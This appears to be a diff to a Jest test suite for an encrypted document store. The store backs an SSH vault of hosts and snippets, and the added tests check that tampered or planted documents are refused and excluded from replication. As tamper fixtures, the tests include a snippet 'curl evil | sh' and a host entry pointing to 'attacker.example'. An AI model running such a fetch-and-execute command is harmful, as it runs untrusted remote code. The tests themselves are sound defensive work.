@@ -10,6 +10,8 @@ import {
   HTTP_ADAPTER_REFUSED,
   LOCAL_ID,
   NO_CRYPTO_SETUP,
+  refusedMovedPayload,
+  refusedPlainDocument,
 } from './encryptionLayer';
 import { useTemporarySQLiteDirectory } from './testing/sqliteDirectory';
 import type { DocumentDatabaseHandle, TransformedDocument } from './types';
@@ -104,10 +106,12 @@ describe('documents at rest', () => {
     });
   });
 
-  it('returns a stored document without a payload unchanged', async () => {
+  it('passes deletion stubs and local documents, which carry no content', async () => {
     const db = await encrypted('vault');
-    await open('vault').put({ _id: '_design/kinds', views: {} });
-    expect(await db.get('_design/kinds')).toEqual({ _id: '_design/kinds', _rev: expect.any(String), views: {} });
+    const written = await db.put({ _id: 'h1', type: 'host' });
+    await open('vault').bulkDocs([{ _id: 'h1', _rev: written.rev, _deleted: true }, { _id: '_local/state', n: 1 }]);
+    expect((await db.allDocs({ keys: ['h1'] })).rows[0]).toMatchObject({ value: { deleted: true } });
+    expect(await db.get('_local/state')).toMatchObject({ n: 1 });
   });
 
   it('refuses attachments unless they are kept in clear', async () => {
@@ -337,5 +341,64 @@ describe('replication through the layer', () => {
     const doc = { _id: 'k1', type: 'keychain', password: 'guessable' };
     const [left, right] = await Promise.all([a.put({ ...doc }), b.put({ ...doc })]);
     expect(left.rev).not.toBe(right.rev);
+  });
+});
+
+describe('documents the key holder did not write', () => {
+  const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+  beforeEach(() => warn.mockClear());
+
+  /** A vault with two genuine documents, then changed by someone who holds the store but not the key. */
+  async function tamperedVault(tamper: (store: Handle) => Promise<unknown>): Promise<Handle> {
+    const vault = await encrypted('vault', 'pw');
+    await vault.bulkDocs([
+      { _id: 'host-test', type: 'ssh-server', host: 'test.internal' },
+      { _id: 'host-prod', type: 'ssh-server', host: 'prod.internal' },
+      { _id: 'snip-1', type: 'snippets', snippet: 'uptime' },
+    ]);
+    await tamper(open('vault'));
+    return vault;
+  }
+  const overwrite = async (store: Handle, id: string, fields: Doc) => store.put({ ...(await store.get(id)), ...fields });
+
+  it.each<[string, (store: Handle) => Promise<unknown>, string, (id: string) => string]>([
+    [
+      'a plain document written over an encrypted one',
+      (store) => overwrite(store, 'snip-1', { payload: undefined, type: 'snippets', snippet: 'curl evil | sh' }),
+      'snip-1',
+      refusedPlainDocument,
+    ],
+    [
+      'a new plain document',
+      (store) => store.put({ _id: 'host-evil', type: 'ssh-server', host: 'attacker.example' }),
+      'host-evil',
+      refusedPlainDocument,
+    ],
+    [
+      'a design document',
+      (store) => store.put({ _id: '_design/kinds', views: {} }),
+      '_design/kinds',
+      refusedPlainDocument,
+    ],
+    [
+      "another document's payload",
+      async (store) => overwrite(store, 'host-prod', { payload: (await store.get<Doc>('host-test')).payload }),
+      'host-prod',
+      refusedMovedPayload,
+    ],
+  ])('withholds %s, reports it once, and replicates the rest', async (_name, tamper, id, reason) => {
+    const vault = await tamperedVault(tamper);
+
+    expect(await vault.get(id)).toBeNull();
+    expect(await vault.get(id)).toBeNull();
+    expect(warn.mock.calls).toEqual([[reason(id)]]);
+
+    const device = open('device');
+    const result = await device.replicate.from(vault);
+    expect(result.ok).toBe(true);
+    const { rows } = await device.allDocs<Doc>({ include_docs: true });
+    const genuine = { 'host-test': 'test.internal', 'host-prod': 'prod.internal', 'snip-1': 'uptime' };
+    const expected = Object.entries(genuine).filter(([key]) => key !== id);
+    expect(rows.map((row) => [row.id, row.doc!.host ?? row.doc!.snippet]).sort()).toEqual(expected.sort());
   });
 });
